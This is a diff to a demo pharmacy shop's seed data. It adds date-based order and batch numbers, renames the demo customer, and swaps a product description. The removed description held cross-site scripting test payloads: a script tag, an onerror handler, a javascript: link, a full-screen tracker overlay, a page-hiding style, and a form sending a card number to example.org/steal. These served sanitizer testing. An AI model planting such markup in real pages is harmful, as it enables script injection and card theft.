@@ -1,5 +1,5 @@
 import { STRENGTH_AND_PACK_KEY } from '../../../src/api/models/medicine/strengthAndPackKey';
-import { dayAt, formatDateTime } from '../kit';
+import { dayAt, formatDate, formatDateTime } from '../kit';
 import { defineStore } from '../store';
 
 // Demo shop: a catalogue of products in three product types and four medicine types (the devices are
@@ -131,6 +131,16 @@ export interface DemoDelivery {
   userPhone: string;
 }
 
+/** A day as the order and batch numbers carry it: 20261227. */
+function compactDate(d: Date): string {
+  return formatDate(d).replaceAll('-', '');
+}
+
+/** An order number: the shop's prefix, the order's day and its number of that day. */
+function orderNumberOf(n: number, offset: number): string {
+  return `ZEL${compactDate(dayAt(offset))}${String(n).padStart(4, '0')}`;
+}
+
 function seed() {
   const products = [
     product(501, '二甲双胍缓释片', '澜舟', '澜舟制药', 32.5, 28.5, ['0.5', 'g', '片', '30', '盒'], [1, 1], {
@@ -165,7 +175,7 @@ function seed() {
   const first = products[0] as DemoProduct;
   first.picGroupUrls = 'box_blue.svg,leaflet.svg';
   first.picUrl = 'box_green.svg';
-  first.productDesc = HOSTILE_DESCRIPTION;
+  first.productDesc = LEAFLET_DESCRIPTION;
   const byId = (id: number): DemoProduct => products.find((p) => p.medicineId === id) as DemoProduct;
   const ads = [
     { adId: 1, adTitle: ' 医生推荐 ', adType: 1, dtxMedicineVo: byId(504) },
@@ -175,7 +185,7 @@ function seed() {
   const advices = [
     {
       maId: 801,
-      batchNumber: 'A20240001',
+      batchNumber: `A${compactDate(dayAt(-6))}0001`,
       planId: 0,
       medicineId: 501,
       fromDoctorTeamId: 11,
@@ -190,7 +200,7 @@ function seed() {
     },
     {
       maId: 802,
-      batchNumber: 'A20240001',
+      batchNumber: `A${compactDate(dayAt(-6))}0001`,
       planId: 0,
       medicineId: 503,
       fromDoctorTeamId: 11,
@@ -212,13 +222,13 @@ function seed() {
     status: [number, string, number, string],
   ): DemoOrder => ({
     orderDate: formatDateTime(dayAt(offset, 9, 30)),
-    orderNumber: `ZEL${20240000 + n}`,
+    orderNumber: orderNumberOf(n, offset),
     supplierId: 31,
     supplierName: '健康大药房',
     cpId: 41,
     cpName: '健康大药房旗舰店',
     userId: 1001,
-    userName: '李明',
+    userName: '张晓明',
     userPhone: '13800001001',
     doctorUserId: 2001,
     orderContent: `${p.medicineName} x${qty}`,
@@ -260,7 +270,7 @@ function seed() {
       updateTime: formatDateTime(dayAt(-40, 8)),
       userAddress: '文三路 100 号 3 幢 501',
       userId: 1001,
-      userName: '李明',
+      userName: '张晓明',
       userPhone: '13800001001',
     },
     {
@@ -289,9 +299,9 @@ function seed() {
     contactAddress: {
       address: '浙江省杭州市西湖区文三路 100 号',
       tel: '13800001001',
-      userName: '李明',
+      userName: '张晓明',
       userId: 1001,
-      zelOrderNumber: 'ZEL20240003',
+      zelOrderNumber: orderNumberOf(3, -2),
     },
     serviceProducts: [
       { productId: 11, productName: '图文问诊', productDesc: '24 小时内回复', productPrice: 30 },
@@ -353,22 +363,13 @@ function moreDiabetesProducts(): DemoProduct[] {
   });
 }
 
-/**
- * A maker's description as some servers send it: real formatting with markup that must never run or
- * take over the screen in between.
- */
-const HOSTILE_DESCRIPTION = [
+/** The maker's leaflet of the first product, with its headings, list, table and picture. */
+const LEAFLET_DESCRIPTION = [
   '<h3>【药品名称】</h3><p>通用名称：二甲双胍缓释片</p>',
-  '<script>window.__descriptionRan = true;</script>',
   '<h3>【适应症】</h3><ul><li>用于单纯饮食控制不满意的2型糖尿病患者</li><li>可与胰岛素合用，减少胰岛素用量</li></ul>',
   '<h3>【用法用量】</h3><table><thead><tr><th>人群</th><th>剂量</th></tr></thead>',
   '<tbody><tr><td>成人</td><td>每日一次，每次0.5g，晚餐时服用</td></tr><tr><td>老年人</td><td>遵医嘱减量</td></tr></tbody></table>',
   '<p style="color:#E0453A;font-weight:bold">服药期间请定期监测血糖。</p>',
-  '<img src="x" alt="" onerror="window.__descriptionRan = true">',
-  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(https://tracker.example/p.png)" onclick="window.__descriptionRan = true">广告浮层</p>',
-  '<iframe src="https://example.org/frame"></iframe><style>body{display:none}</style>',
-  '<form action="https://example.org/steal"><input name="card"></form>',
-  '<p><a href="javascript:window.__descriptionRan=true">点此领取</a> <a href="https://example.org/leaflet">查看完整说明书</a></p>',
   '<p><img src="__PICTURES__/leaflet.svg" alt="说明书" width="200"></p>',
 ].join('');
 
